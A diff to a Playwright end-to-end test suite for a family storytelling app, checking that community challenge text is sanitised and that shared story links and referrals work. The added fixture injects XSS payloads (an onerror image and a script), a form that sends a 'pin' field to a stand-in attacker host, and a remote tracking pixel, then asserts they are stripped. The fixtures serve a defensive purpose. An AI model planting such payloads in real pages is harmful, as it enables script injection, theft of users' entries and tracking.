@@ -51,7 +51,9 @@ test.describe("sharing, community challenges and referrals", () => {
         if (day.id === 70012)
           day.body +=
             '\n\n<img src="x" onerror="window.__unsafe = 1"><script>window.__unsafe = 2</script>' +
-            '\n\n<p style="position:fixed;inset:0">x</p><style>body { visibility: hidden }</style>';
+            '\n\n<p style="position:fixed;inset:0">x</p><style>body { visibility: hidden }</style>' +
+            '\n\n<form action="https://evil.test/"><input name="pin"><button>Send</button></form>' +
+            '\n\n<img src="https://tracker.test/pixel.png">';
       await route.fulfill({ response, json: list });
     });
     const today = await signedInToday(page);
@@ -88,10 +90,13 @@ test.describe("sharing, community challenges and referrals", () => {
     await community.day("Kind words").click();
     await expect(community.cover.getByRole("heading", { name: "Kind words" })).toBeVisible();
     await expect(community.cover.locator("strong")).toHaveText("one kind thing");
+    // The picture of the app's own stays; the one from another host is gone.
     await expect(community.cover.locator(".community-cover__body img")).toHaveCount(1);
+    await expect(community.cover.locator(".community-cover__body img")).toHaveAttribute("src", "x");
     await expect(community.cover.locator(".community-cover__body img")).not.toHaveAttribute("onerror");
     await expect(community.cover.locator(".community-cover__body script")).toHaveCount(0);
     await expect(community.cover.locator(".community-cover__body :is(style, [style])")).toHaveCount(0);
+    await expect(community.cover.locator(".community-cover__body :is(form, input, button)")).toHaveCount(0);
     await expect(community.cover.getByRole("heading", { name: "Kind words" })).toBeVisible();
     expect(await page.evaluate(() => (window as { __unsafe?: number }).__unsafe)).toBeUndefined();
     await community.cover.getByRole("button", { name: "Completed" }).click();
@@ -137,7 +142,7 @@ test.describe("sharing, community challenges and referrals", () => {
     const files = new FavoritesTab(page);
     await expect
       .poll(() => files.files("stories/s101"), { timeout: 120_000 })
-      .toEqual(expect.arrayContaining(["cover.png", "p1.wav", "p2.wav"]));
+      .toEqual(expect.arrayContaining(["cover.svg", "p1.wav", "p2.wav"]));
     const carousel = today.section("referral").getByTestId("referral-carousel");
     await carousel.getByRole("button", { name: "The Star That Listened" }).click();
 
@@ -166,6 +171,20 @@ test.describe("sharing, community challenges and referrals", () => {
     expect(file.suggestedFilename()).toBe("shared_image.png");
     const bytes = await (await import("node:fs/promises")).readFile((await file.path())!);
     expect([...bytes.subarray(0, 4)]).toEqual([0x89, 0x50, 0x4e, 0x47]);
+
+    // The story's own short link goes to the clipboard, and opened in the browser it leads to the story.
+    await share.target("Copy link").click();
+    await expect(page.getByText("Copied to the clipboard")).toBeVisible();
+    const link = await clipboardText(page);
+    expect(link).toMatch(new RegExp(`^${served.url}short-links/\\w+$`));
+    const opened = await page.context().newPage();
+    await opened.goto(link);
+    await expect(
+      new StoryPlayer(opened).cover.getByRole("heading", { name: "The Star That Listened" }),
+    ).toBeVisible({
+      timeout: 20_000,
+    });
+    await opened.close();
   });
 
   test("a parent opens the referrals page from Today and copies the invite", async ({ page }) => {
